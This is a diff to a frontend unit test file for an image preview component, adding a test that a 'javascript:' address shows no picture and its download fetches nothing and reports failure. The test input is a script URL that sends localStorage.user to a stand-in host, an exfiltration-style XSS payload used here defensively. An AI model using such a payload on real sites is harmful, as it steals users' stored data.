@@ -131,4 +131,16 @@ describe('ImagePreview', () => {
     await flushPromises()
     expect(alert).toHaveBeenCalledWith('保存图片失败，请重试')
   })
+
+  it('a script address shows no picture, and its download fetches nothing and says it failed', async () => {
+    const fetched = vi.spyOn(globalThis, 'fetch')
+    const alert = vi.spyOn(download, 'systemAlert').mockImplementation(() => {})
+    open('javascript:fetch("//x.test/?"+localStorage.user)')
+    expect(picture().getAttribute('src')).toBe('')
+    await press('mouse', 600)
+    menu()!.querySelector<HTMLElement>('.van-action-sheet__item')!.click()
+    await flushPromises()
+    expect(fetched).not.toHaveBeenCalled()
+    expect(alert).toHaveBeenCalledWith('保存图片失败，请重试')
+  })
 })
